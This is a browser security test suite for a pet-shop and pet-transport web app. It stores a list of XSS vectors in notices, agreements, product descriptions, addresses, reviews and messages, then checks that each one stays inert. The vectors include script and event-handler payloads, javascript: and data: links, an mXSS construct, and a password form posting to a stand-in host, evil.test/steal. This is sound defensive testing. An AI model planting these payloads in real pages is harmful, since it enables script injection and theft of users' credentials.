/**
 * Hostile content in Chromium: records carrying script vectors go straight into the local backend's database,
 * then each screen that shows them is opened. Any vector that ran would set `window.__xss`; none may, no dialog
 * may open, and the page must stay within the phone's 375px width with the app's bar still on top.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { startStack, type OpenedPage, type Stack } from './support'

/**
 * The name ends up as the flag's value, so a failed run shows which vector fired: `mark('img')`
 * gives `window.__xss='img'`. It sits in single quotes inside double-quoted attributes, so a name
 * must hold neither kind of quote.
 */
const mark = (name: string) => `window.__xss='${name}'`

/** Vectors as HTML: each sets the flag if it ever runs. */
const VECTORS: Array<[string, string]> = [
  ['script tag', `<script>${mark('script')}</script>`],
  ['img onerror', `<img src="/nope.png" onerror="${mark('img')}">`],
  ['svg onload', `<svg onload="${mark('svg')}"><circle r="5"></circle></svg>`],
  ['iframe javascript:', `<iframe src="javascript:parent.__xss='iframe'"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.__xss='srcdoc'</script>"></iframe>`],
  ['javascript: link', `<a id="xss-js" href="javascript:${mark('link')}">优惠点这里</a>`],
  ['data: link', `<a id="xss-data" href="data:text/html,<script>opener.__xss='data'</script>">查看</a>`],
  ['link to another site', `<a id="xss-away" href="https://evil.test/login">重新登录</a>`],
  ['link to a server path', `<a id="xss-path" href="/api/user/logout">退出</a>`],
  ['form', `<form action="https://evil.test/steal"><input name="pwd"><button>提交</button></form>`],
  ['object data:', `<object data="data:text/html,<script>parent.__xss='object'</script>"></object>`],
  ['details ontoggle', `<details open ontoggle="${mark('toggle')}"><summary>x</summary></details>`],
  ['mXSS via math', `<math><mtext><table><mglyph><style><img src="/nope2.png" onerror="${mark('mxss')}">`],
  ['attribute break-out', `"><img src="/nope3.png" onerror="${mark('breakout')}">`],
  ['style tag', '<style>body{display:none!important}.nav-title{display:none!important}</style>'],
  [
    'fixed overlay',
    '<div style="position:fixed;top:0;left:0;width:2000px;height:2000px;z-index:99999;background:red">中奖了</div>',
  ],
  ['wide word', `<p>${'W'.repeat(400)}</p>`],
  ['wide table', `<table style="width:1500px"><tr><td>${'宽'.repeat(200)}</td></tr></table>`],
  ['template braces', `{{ constructor.constructor("${mark('template')}")() }}`],
]

/**
 * All vectors in one string, so that a single record and one visit to a plain text screen cover
 * the whole list. The first piece starts with `<script>`, the letters `expectLiteral` looks for.
 */
const ALL = VECTORS.map(([, html]) => html).join('')

let stack: Stack
let userId = 0
const PHONE = '13800007001'

beforeAll(async () => {
  stack = await startStack()
  await stack.login(PHONE)
  userId = (stack.app.ctx.db.prepare('SELECT id FROM users WHERE phone = ?').get(PHONE) as { id: number }).id
})

afterAll(async () => {
  await stack?.close()
})

interface Watched extends OpenedPage {
  dialogs: string[]
}

async function open(route: string, login = false): Promise<Watched> {
  const opened = await stack.open(route, login ? { login: PHONE } : {})
  const dialogs: string[] = []
  // Playwright dismisses dialogs by itself only while nobody listens for them. With this listener
  // in place the handler must dismiss each one, or the page would stay blocked and later steps
  // would hang.
  opened.page.on('dialog', (dialog) => {
    dialogs.push(dialog.message())
    void dialog.dismiss()
  })
  return { ...opened, dialogs }
}

/** What the screen looks like once settled: what ran, how wide it got, and who owns the top of the screen. */
async function inspect(page: Page, route: string) {
  // The wanted outcome is that nothing happens, and that gives no event to wait for; the fixed
  // pause leaves time for late handlers such as an image's `onerror`.
  await page.waitForTimeout(300)
  return page.evaluate((r) => {
    const host = document.querySelector<HTMLElement>(`.page-host[data-route="${r}"]`)
    // A scrolling host can hold content that is too wide without widening the document, so all
    // three are measured and the largest counts.
    const wide = [document.documentElement, document.body, host]
      .filter((el): el is HTMLElement => Boolean(el))
      .map((el) => el.scrollWidth)
    // 187 is about the middle of the 375px width, and 30px down is expected to fall on the bar.
    // The uppermost element at that point is returned, so an overlay covering the bar makes
    // `barOnTop` false, and so does a point with no element.
    const top = document.elementFromPoint(187, 30)
    // A missing host gives `scripts` -1 instead of 0, so a screen that is not in the document
    // fails the check in `expectSafe`.
    return {
      ran: (window as unknown as { __xss?: string }).__xss ?? null,
      widest: Math.max(...wide),
      viewport: window.innerWidth,
      barOnTop: Boolean(top?.closest('.nav-title')),
      scripts: host?.querySelectorAll('script, iframe, object, embed, form').length ?? -1,
    }
  }, route)
}

/** Failed loads of the vectors' own missing pictures are expected; anything else is an error. */
const realErrors = (errors: string[]) => errors.filter((e) => !/Failed to load resource/.test(e))

/** `overlays`: rich text could try to lay itself over the app's bar; plain text cannot, and some screens have none. */
async function expectSafe(watched: Watched, route: string, shows: string, overlays = false) {
  const { page } = watched
  // The checks below could pass on a screen that is still empty, so the record's own text must be
  // on view first. The wait also serves `count()` further down, which answers at once without
  // waiting.
  await page.locator(`.page-host[data-route="${route}"]`).getByText(shows, { exact: false }).first().waitFor()
  // Links stay links to nowhere: a tap on them neither runs code nor leaves the app.
  for (const id of ['#xss-js', '#xss-data', '#xss-away', '#xss-path']) {
    const link = page.locator(`.page-host[data-route="${route}"] ${id}`)
    // A vector without one of these ids, or a screen that shows it as text, has no such link and
    // is skipped. `force` clicks without waiting for the link to be uncovered, so an overlay
    // cannot stall the tap.
    if (await link.count()) await link.first().click({ force: true })
  }
  // Still this app on its own origin, on the same screen.
  expect(page.url()).toContain(`${stack.base}/#/${route}`)
  const seen = await inspect(page, route)
  expect(seen.ran).toBeNull()
  expect(watched.dialogs).toEqual([])
  expect(seen.scripts).toBe(0)
  // The 'wide table' asks for 1500px and 'wide word' has 400 letters without a break; if either
  // stretched the document, body or host, `widest` would exceed the viewport.
  expect(seen.widest).toBeLessThanOrEqual(seen.viewport)
  if (overlays) expect(seen.barOnTop).toBe(true)
  expect(realErrors(watched.errors)).toEqual([])
}

// One record and one page per vector, so a failure names its vector in the test title. The known
// paragraph stands before the vector because some vectors, such as 'mXSS via math', leave tags
// open and could swallow text that came after.
describe('rich text places keep every vector inert', () => {
  it.each(VECTORS)('notice detail: %s', async (name, html) => {
    const db = stack.app.ctx.db
    const id = db
      .prepare(
        `INSERT INTO content_notices (title, description, content, created_at, updated_at)
         VALUES (?, '', ?, 0, 0)`,
      )
      .run(`公告 ${name}`, `<p>公告正文</p>${html}`).lastInsertRowid
    const route = 'pages/noticedetail/noticedetail'
    const watched = await open(`${route}?id=${id}`)
    await expectSafe(watched, route, '公告正文', true)
  })

  it.each(VECTORS)('agreement: %s', async (name, html) => {
    // The vector's place in the list makes a key that fits in a URL as it is: 'script tag' gives
    // `hostile0`, 'img onerror' gives `hostile1`. Two vectors with one name would share the first
    // one's key, so names have to stay unique.
    const type = `hostile${VECTORS.findIndex(([n]) => n === name)}`
    stack.app.ctx.db
      .prepare('INSERT INTO agreements (agreement_type, title, detail, listed) VALUES (?, ?, ?, 0)')
      .run(type, '协议', `<p>协议正文</p>${html}`)
    const route = 'pages-user/set/agreement'
    const watched = await open(`${route}?types=${type}`)
    await expectSafe(watched, route, '协议正文', true)
  })

  it.each(VECTORS)('product description: %s', async (name, html) => {
    const db = stack.app.ctx.db
    const id = db
      .prepare(
        `INSERT INTO shop_products (class_id, brand_id, name, major_image_url, image_urls, detail_html, store_name,
           origin_price_fen, created_at)
         VALUES (1, 1, ?, '/static/remote/shop/p1-1.svg', '/static/remote/shop/p1-1.svg', ?, '测试店', 1000, 0)`,
      )
      .run(`安心猫粮 ${name}`, `<p>商品介绍</p>${html}`).lastInsertRowid
    db.prepare('INSERT INTO shop_specs (product_id, names, price_fen, stock) VALUES (?, ?, ?, ?)').run(
      id,
      '1kg',
      900,
      5,
    )
    const route = 'pages-shop/prodetail/prodetail'
    const watched = await open(`${route}?id=${id}`)
    await expectSafe(watched, route, '商品介绍', true)
  })
})

describe('plain text places show every vector as text', () => {
  /** The vectors appear as the letters they are, not as markup. */
  async function expectLiteral(watched: Watched, route: string) {
    // `innerText` gives the text as rendered, so the tag's letters appear only if the markup was
    // treated as text. A screen that dropped the markup fails here as well, though `expectSafe`
    // would accept it.
    const text = await watched.page.locator(`.page-host[data-route="${route}"]`).innerText()
    expect(text).toContain('<script>')
  }

  it('names and addresses in the address book', async () => {
    const db = stack.app.ctx.db
    db.prepare(
      `INSERT INTO user_addresses (user_id, delivery_name, telephone, province_name, city_name, area_name, area_id,
         address, created_at, updated_at)
       VALUES (?, ?, '13800007001', '浙江省', '杭州市', '西湖区', '330106', ?, 0, 0)`,
    ).run(userId, `收件人${ALL}`, `文三路${ALL}`)
    const route = 'pages-user/addresslist/addresslist'
    const watched = await open(route, true)
    await expectSafe(watched, route, '文三路')
    await expectLiteral(watched, route)
  })

  it('the nickname in the user centre', async () => {
    // This changes the shared user and nothing restores it: the tests after it run with the
    // hostile nickname and autograph still in place.
    stack.app.ctx.db
      .prepare('UPDATE users SET nick_name = ?, autograph = ? WHERE id = ?')
      .run(`橘子${ALL}`, ALL, userId)
    const route = 'pages/user/user'
    const watched = await open(route, true)
    await expectSafe(watched, route, '橘子')
    await expectLiteral(watched, route)
  })

  it('reviewers and reviews under a product', async () => {
    const db = stack.app.ctx.db
    const product = db
      .prepare(
        `INSERT INTO shop_products (class_id, brand_id, name, major_image_url, image_urls, detail_html, store_name,
           origin_price_fen, created_at)
         VALUES (1, 1, '评价测试猫粮', '/static/remote/shop/p1-1.svg', '', '', '测试店', 1000, 0)`,
      )
      .run().lastInsertRowid
    db.prepare(
      `INSERT INTO shop_reviews (product_id, user_id, nick_name, spec_names, rating, content, created_at)
       VALUES (?, NULL, ?, ?, 5, ?, 0)`,
    ).run(product, `买家${ALL}`, ALL, `好评${ALL}`)
    const route = 'pages-shop/comment/comment'
    const watched = await open(`${route}?id=${product}`)
    await expectSafe(watched, route, '好评')
    await expectLiteral(watched, route)
  })

  it('notice titles and summaries in the notice list', async () => {
    const db = stack.app.ctx.db
    // 1e9 ms is about 11.6 days, so this notice is dated later than those stamped with the present
    // time and the ones the notice detail tests stamp with 0.
    db.prepare(
      `INSERT INTO content_notices (title, description, content, created_at, updated_at) VALUES (?, ?, '', ?, ?)`,
    ).run(`最新公告${ALL}`, `摘要${ALL}`, Date.now() + 1e9, Date.now() + 1e9)
    const route = 'pages/noticelist/noticelist'
    const watched = await open(route)
    await expectSafe(watched, route, '最新公告')
    await expectLiteral(watched, route)
  })

  it('senders and texts in the message centre', async () => {
    stack.app.ctx.db
      .prepare(
        `INSERT INTO user_messages (user_id, type, sender_name, content, created_at, updated_at)
         VALUES (?, 1, ?, ?, ?, ?)`,
      )
      .run(userId, `客服${ALL}`, `您好${ALL}`, Date.now(), Date.now())
    const route = 'pages/letters/letters'
    const watched = await open(route, true)
    await expectSafe(watched, route, '您好')
    await expectLiteral(watched, route)
  })

  it('remark, names and addresses of a transport order', async () => {
    const now = Date.now()
    const id = stack.app.ctx.db
      .prepare(
        `INSERT INTO transport_orders (order_num, user_id, status, pay_status, delivery_name, delivery_telephone, delivery_province,
           delivery_city, delivery_district, delivery_detail, receiving_name, receiving_telephone, receiving_province,
           receiving_city, receiving_district, receiving_detail, pets_type, pet_size, pet_cage, cage_name,
           is_quarantine_certificate, pet_amount, is_take, is_transport, is_cage, appointment_time, message, pets_img,
           distance, created_at, updated_at)
         VALUES ('TX${now}', @user, 'waitingForAccepted', 'hadPay', @name, '13800007001', '浙江省', '杭州市', '西湖区', @address, @name, '13900007002',
           '上海市', '上海市', '浦东新区', @address, '猫', '小型', '自备', '', '否', 1, 0, 0, 0, '2026-12-24 上午',
           @remark, '', 12, @now, @now)`,
      )
      .run({
        user: userId,
        name: `寄件人${ALL}`,
        address: `文一路${ALL}`,
        remark: `小心轻放${ALL}`,
        now,
      }).lastInsertRowid
    const route = 'pages-transport/orderDetail/orderDetail'
    const watched = await open(`${route}?id=${id}`, true)
    await expectSafe(watched, route, '小心轻放')
    await expectLiteral(watched, route)
  })
})

describe('hostile links in the browser', () => {
  // Here the address itself is hostile, not a stored record. In the last row `%A` has one hex
  // digit where an escape needs two, so `decodeURIComponent` would throw on it.
  it.each([
    ['an orderDetail that is not JSON', 'pages/payway/payway?orderDetail=%7B%22orderNum%22%3A&orderType=shop'],
    [
      'markup in an id',
      `pages-shop/prodetail/prodetail?id=${encodeURIComponent(`<img src=x onerror="${mark('q')}">`)}`,
    ],
    ['a script address as a route', 'javascript:window.__xss=1'],
    ['another site as a route', '//evil.test/pages/login/login'],
    ['a broken escape', 'pages-user/set/agreement?types=%E0%A4%A'],
  ])('%s leaves the app on its origin with nothing run', async (_, route) => {
    const watched = await open(route)
    // These routes need not end on a known screen, so there is no text to wait for and
    // `expectSafe` does not fit; a fixed pause takes its place.
    await watched.page.waitForTimeout(600)
    const ran = await watched.page.evaluate(() => (window as unknown as { __xss?: string }).__xss ?? null)
    expect(ran).toBeNull()
    expect(watched.dialogs).toEqual([])
    // Only the origin is compared, since the app may settle on another of its own screens. The
    // count after it rules out a blank page.
    expect(new URL(watched.page.url()).origin).toBe(new URL(stack.base).origin)
    expect(await watched.page.locator('.page-host').count()).toBeGreaterThan(0)
    expect(realErrors(watched.errors)).toEqual([])
  })
})
